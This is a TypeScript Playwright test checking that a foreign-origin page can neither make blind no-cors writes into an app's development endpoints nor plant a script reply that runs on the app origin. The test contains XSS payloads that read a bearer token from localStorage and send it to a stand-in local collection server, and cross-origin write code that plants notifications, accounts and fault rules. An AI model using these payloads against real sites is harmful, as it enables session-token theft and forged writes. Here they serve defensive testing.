import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { holdClock } from './clock';
import { CLOCK_START, openLogin, screen, signIn } from './dev_journey';
import { expect, test } from './fixtures';

/**
 * Another web page open in the learner's browser while the app runs, served from another port of
 * this machine, tries what a page of any site could: write into the development endpoints without
 * asking (no-cors), and plant a fault whose reply would run its script on the app's origin, where
 * the bearer token is kept. Whatever that script reads, it would send to the page's own server.
 */

interface ForeignSite {
  readonly origin: string;
  /** What arrived at the page's collection address, in order. */
  readonly collected: string[];
  close(): Promise<void>;
}

async function startForeignSite(): Promise<ForeignSite> {
  const collected: string[] = [];
  const server = http.createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://foreign');
    if (url.pathname === '/collect') {
      collected.push(url.searchParams.get('what') ?? '');
      res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
      res.end();
      return;
    }
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end('<!doctype html><title>A page of another site</title><p>Nothing to see here.</p>');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    collected,
    close: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

let site: ForeignSite;
test.beforeAll(async () => {
  site = await startForeignSite();
});
test.afterAll(async () => {
  await site.close();
});

test('a page of another origin can neither write into the development endpoints nor get its script run on the app origin', async ({ page, context, stage, request, baseURL, fault }) => {
  const app = new URL(baseURL ?? '').origin;
  const learner = await stage({ notifications: [] });
  const unique = `${Date.now().toString(36)}${test.info().workerIndex}`;
  const welcome = `/media/welcome-${unique}`;

  // The learner is signed in to the app in this browser.
  await openLogin(page);
  await signIn(page, learner.email, learner.password);
  await expect(screen(page, 'BottomNavigation')).toBeVisible();
  expect(await page.evaluate(() => localStorage.getItem('prep_academy:bearerToken'))).toBeTruthy();

  // Even a rule set by a journey itself may not answer with a page that runs script, and one
  // answered as text carries a sandbox: the second half of the chain is closed on its own.
  const html = await request.post('/dev/faults', { data: { method: 'GET', path: welcome, headers: { 'Content-Type': 'text/html' }, body: '<script></script>' } });
  expect(html.status()).toBe(422);
  await fault({
    method: 'GET',
    path: welcome,
    times: 2,
    status: 200,
    headers: { 'Content-Type': 'text/plain; charset=utf-8' },
    body: `<script>new Image().src = '${site.origin}/collect?what=' + encodeURIComponent('ran:' + localStorage.getItem('prep_academy:bearerToken'))</script>`,
  });

  const foreign = await context.newPage();
  await holdClock(foreign, CLOCK_START);
  await foreign.goto(`${site.origin}/`);
  const outcome = await foreign.evaluate(
    async ({ app, collect, userId, unique, welcome }) => {
      const sent: Record<string, string> = {};
      const blind = async (name: string, path: string, value: unknown) => {
        // A Blob without a type goes out with no Content-Type at all, and no-cors never asks first.
        await fetch(app + path, { method: 'POST', mode: 'no-cors', body: new Blob([JSON.stringify(value)]) }).then(
          (r) => (sent[name] = `sent (${r.type})`),
          (e: unknown) => (sent[name] = `failed: ${String(e)}`),
        );
      };
      const asking = async (name: string, path: string, value: unknown) => {
        await fetch(app + path, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(value) }).then(
          (r) => (sent[name] = `answered ${r.status}`),
          () => (sent[name] = 'refused'),
        );
      };
      const rule = { method: 'GET', path: `/media/planted-${unique}`, status: 200, headers: { 'Content-Type': 'text/html' }, body: `<script>new Image().src = '${collect}?what=planted'</script>` };
      await blind('push', '/dev/push/send', { userId, title: 'Planted', body: 'by another page' });
      await blind('learner', '/dev/fixtures/learners', { profile: { email: `planted-${unique}@example.com` } });
      await blind('fault', '/dev/faults', rule);
      await asking('push with JSON', '/dev/push/send', { userId, title: 'Planted', body: 'by another page' });
      await asking('fault with JSON', '/dev/faults', rule);

      // Open both addresses as pages, as a link or a frame of this page would.
      const open = (url: string) =>
        new Promise<void>((resolve) => {
          const frame = document.createElement('iframe');
          frame.onload = () => resolve();
          frame.src = url;
          document.body.append(frame);
        });
      await open(`${app}/media/planted-${unique}`);
      await open(app + welcome);
      // The collection address works: this page's own visit arrives.
      await new Promise<void>((resolve) => {
        const image = new Image();
        image.onload = image.onerror = () => resolve();
        image.src = `${collect}?what=control`;
      });
      return sent;
    },
    { app, collect: `${site.origin}/collect`, userId: learner.userId, unique, welcome },
  );

  expect(outcome).toEqual({
    push: 'sent (opaque)',
    learner: 'sent (opaque)',
    fault: 'sent (opaque)',
    'push with JSON': 'refused',
    'fault with JSON': 'refused',
  });
  // What the blind writes would have done is not there.
  const inbox = await request.get('/api/v1/notifications', { headers: { Authorization: `Bearer ${learner.token ?? ''}` } });
  expect(((await inbox.json()) as { list: unknown[] }).list).toEqual([]);
  const planted = await request.post('/api/v1/login', { form: { login: `planted-${unique}@example.com`, password: 'staged-pass-1' } });
  expect(planted.status()).toBe(404);
  const rules = (await (await request.get('/dev/faults')).json()) as { data: { path: string }[] };
  expect(rules.data.filter((r) => r.path.includes(`planted-${unique}`))).toEqual([]);
  // Neither the planted page nor the journey's own text reply ran anything on the app's origin.
  expect(site.collected).toEqual(['control']);
});
